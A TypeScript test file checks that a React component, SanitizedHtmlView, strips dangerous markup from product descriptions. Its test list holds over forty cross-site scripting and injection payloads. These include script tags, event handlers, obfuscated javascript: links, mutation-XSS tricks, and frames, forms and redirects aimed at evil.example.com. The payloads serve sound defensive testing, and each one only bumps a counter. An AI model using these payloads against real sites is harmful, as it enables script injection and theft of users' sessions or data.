/*
 * Feeds descriptions to SanitizedHtmlView and inspects the DOM it leaves. Most hostile strings
 * carry a script that counts its runs in `window.pwned`, which is cleared before each test, so any
 * value found there means that markup ran. `rendered` returns the view's own root element, and the
 * checks walk what lies beneath it. The link tests go one step further and read the messages that
 * reached the test host after a click.
 */
import { act, render, screen } from '@testing-library/react';
import userEvent from '@testing-library/user-event';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { testHostPerTest } from '#toolkit/testing';
import { DESCRIPTION_TAGS } from './description_tags';
import { SanitizedHtmlView } from './sanitized_html_view';

/**
 * This is a function, not a host: tests call it at the moment of the assertion, after the click
 * under test.
 */
const host = testHostPerTest();

declare global {
  interface Window {
    /**
     * Optional because strict TypeScript allows `delete` only on optional properties; absent means
     * that nothing ran.
     */
    pwned?: number;
  }
}

/**
 * Holds no space, quote or angle bracket, so the same text fits a script element, a quoted
 * attribute and the unquoted `onerror` in the noscript case. The first run sets 1, the next 2.
 */
const hit = 'window.pwned=(window.pwned||0)+1';

/** Descriptions written to run code, load frames, submit forms or leave the module. */
const hostile: string[] = [
  `<script>${hit}</script>`,
  `<SCRIPT SRC=//evil.example.com/x.js></SCRIPT>`,
  `<img src=x onerror="${hit}">`,
  `<img src="javascript:${hit}">`,
  `<svg onload="${hit}"><circle r="5"/></svg>`,
  `<svg><script>${hit}</script></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${hit}">`,
  `<p onclick="${hit}">Tap</p>`,
  `<a href="javascript:${hit}">Open</a>`,
  `<a href="JaVaScRiPt:${hit}">Open</a>`,
  `<a href=" javascript:${hit}">Open</a>`,
  `<a href="jav&#x09;ascript:${hit}">Open</a>`,
  `<a href="data:text/html,<script>${hit}</script>">Open</a>`,
  `<a href="vbscript:msgbox(1)">Open</a>`,
  `<a href="intent://scan/#Intent;scheme=zxing;end">Open</a>`,
  `<a href="//evil.example.com">Open</a>`,
  `<a href="/relative/path">Open</a>`,
  `<a href="https://shop.example.com" onmouseover="${hit}" target="_top">Open</a>`,
  `<iframe src="https://evil.example.com"></iframe>`,
  `<iframe srcdoc="<script>${hit}</script>"></iframe>`,
  `<frameset><frame src="https://evil.example.com"></frameset>`,
  `<object data="https://evil.example.com/x.swf"></object>`,
  `<embed src="https://evil.example.com/x.swf">`,
  `<form action="https://evil.example.com"><input name="card"><button formaction="https://evil.example.com">Go</button></form>`,
  `<textarea autofocus onfocus="${hit}">x</textarea>`,
  `<select onchange="${hit}"><option>1</option></select>`,
  `<style>body{background:url("javascript:${hit}")}</style>`,
  `<div style="background-image:url(javascript:${hit})">Styled</div>`,
  `<p style="position:fixed;inset:0">Overlay</p>`,
  `<link rel="stylesheet" href="https://evil.example.com/x.css">`,
  `<meta http-equiv="refresh" content="0;url=https://evil.example.com">`,
  `<base href="https://evil.example.com/">`,
  `<details open ontoggle="${hit}"><summary>More</summary></details>`,
  `<video><source onerror="${hit}"></video>`,
  `<audio src=x onerror="${hit}"></audio>`,
  `<body onload="${hit}">Body</body>`,
  `<marquee onstart="${hit}">Moving</marquee>`,
  `<input type="image" src=x onerror="${hit}">`,
  `<noscript><p title="</noscript><img src=x onerror=${hit}>"></noscript>`,
  `<template><img src=x onerror="${hit}"></template>`,
  `<a href="https://example.com" id="x" class="y" data-track="z" aria-label="w">Link</a>`,
  `<p>Fine</p><!-- <img src=x onerror="${hit}"> -->`,
  `<svg><a xlink:href="javascript:${hit}"><text y="20">Click</text></a></svg>`,
  `<img src="x" srcset="javascript:${hit} 1x">`,
];

/**
 * The first child is the view's own div. Queries on it return descendants only, so the div's class
 * and test id are not held against the allow-list. The content is there as soon as `render`
 * returns, since the view fills the div in a layout effect.
 */
function rendered(html: string): HTMLElement {
  const view = render(<SanitizedHtmlView html={html} />);
  return view.container.firstElementChild as HTMLElement;
}

/**
 * `tagName` is upper case for HTML elements but keeps its case for SVG and MathML ones, so a
 * surviving `svg` would not match this set.
 */
const allowed = new Set(DESCRIPTION_TAGS.map((tag) => tag.toUpperCase()));

beforeEach(() => {
  delete window.pwned;
});

afterEach(() => {
  vi.restoreAllMocks();
});

describe('SanitizedHtmlView', () => {
  it('checks enough hostile descriptions', () => {
    // `it.each` makes one test per string, so a shortened list would still pass; this floor makes
    // it fail.
    expect(hostile.length).toBeGreaterThanOrEqual(30);
  });

  it.each(hostile)('keeps only allowed, inert markup of %s', async (html) => {
    const root = rendered(html);
    // Load errors and toggle events fire some time after insertion, so they get 20 ms to run
    // before anything is checked.
    await act(async () => {
      await new Promise((resolve) => setTimeout(resolve, 20));
    });

    // When everything was dropped this loop has no rounds, and the case passes: an empty result is
    // acceptable.
    for (const element of root.querySelectorAll('*')) {
      expect(allowed.has(element.tagName)).toBe(true);
      for (const attribute of element.getAttributeNames()) {
        expect(['href', 'rel']).toContain(attribute);
        // `getAttribute` gives the address as written, where the `href` property would resolve it
        // against the page. So `/relative/path` and `//evil.example.com` fail here instead of
        // passing as full addresses.
        if (attribute === 'href') expect(element.getAttribute('href')).toMatch(/^https?:\/\/[^/]/);
      }
      // Asked of every anchor, including one that lost its `href`.
      if (element.tagName === 'A') expect(element.getAttribute('rel')).toBe('noopener noreferrer');
    }
    // Serialised markup also shows what `querySelectorAll` does not visit, such as comments: the
    // `onerror` inside the commented-out image would be caught only here.
    expect(root.innerHTML).not.toMatch(/\son[a-z]+\s*=|javascript:|<script|<iframe|<style|<form/i);
    // A script address runs only when its link is followed, so the counter is read after the
    // clicks and covers loading and clicking together.
    for (const link of root.querySelectorAll('a')) await userEvent.click(link);
    expect(window.pwned).toBeUndefined();
  });

  it('keeps the formatting of a plain description', () => {
    const root = rendered('<h4>Details</h4><p>A <strong>bold</strong> and <em>calm</em> gift.<br>Line two</p><ul><li>One</li><li>Two</li></ul>');
    expect(root.innerHTML).toBe('<h4>Details</h4><p>A <strong>bold</strong> and <em>calm</em> gift.<br>Line two</p><ul><li>One</li><li>Two</li></ul>');
  });

  it.each([
    ['blocks', '<div>Valid in all stores.</div><div>Not redeemable for cash.</div><hr><blockquote>Enjoy</blockquote>'],
    ['a table', '<table><tbody><tr><th>Size</th><td>S</td></tr><tr><th>Size</th><td>M</td></tr></tbody></table>'],
    ['a definition list', '<dl><dt>Valid</dt><dd>All stores</dd></dl>'],
  ])('keeps a description laid out in %s as it is laid out, so that its parts do not run together', (_case, html) => {
    // An exact match works because the samples are written as the DOM serialises them; the table
    // spells out its `tbody`, which the parser would otherwise add.
    expect(rendered(html).innerHTML).toBe(html);
  });

  it('shows the new description when it is given another (a variant chosen on the item)', () => {
    const view = render(<SanitizedHtmlView html="<p>The blue one</p>" />);
    // The same mounted view gets new text, so this fails if the effect ignores a change of `html`
    // or adds to the old nodes instead of replacing them.
    view.rerender(<SanitizedHtmlView html="<p>The red one</p>" />);
    expect(screen.getByTestId('sanitized-html').innerHTML).toBe('<p>The red one</p>');
  });

  it('opens a web link through the host and never in the module', async () => {
    rendered('<p>See <a href="https://shop.example.com/terms?lang=en">the terms</a></p>');
    const link = screen.getByRole('link', { name: 'the terms' });
    // Built by hand so that the test can read the event afterwards. It must bubble to reach the
    // handler on the div above the link, and be cancelable, or `preventDefault` would leave
    // `defaultPrevented` false.
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });

    act(() => {
      link.dispatchEvent(click);
    });

    expect(click.defaultPrevented).toBe(true);
    // Polled, so the message may arrive after the click has returned; comparing the whole list
    // also rules out a second one.
    await vi.waitFor(() => expect(host().systemMessages).toEqual([{ kind: 'system', action: 'openUrl', url: 'https://shop.example.com/terms?lang=en' }]));
  });

  it('opens nothing for a link whose address was dropped', async () => {
    rendered('<a href="javascript:alert(1)">Run</a>');
    // `getByText` throws when nothing matches, so this also requires the link's text to survive
    // the loss of its address.
    await userEvent.click(screen.getByText('Run'));
    // There is no event to wait for when nothing should happen; the pause gives a late message
    // time to show.
    await new Promise((resolve) => setTimeout(resolve, 10));
    expect(host().systemMessages).toEqual([]);
  });
});
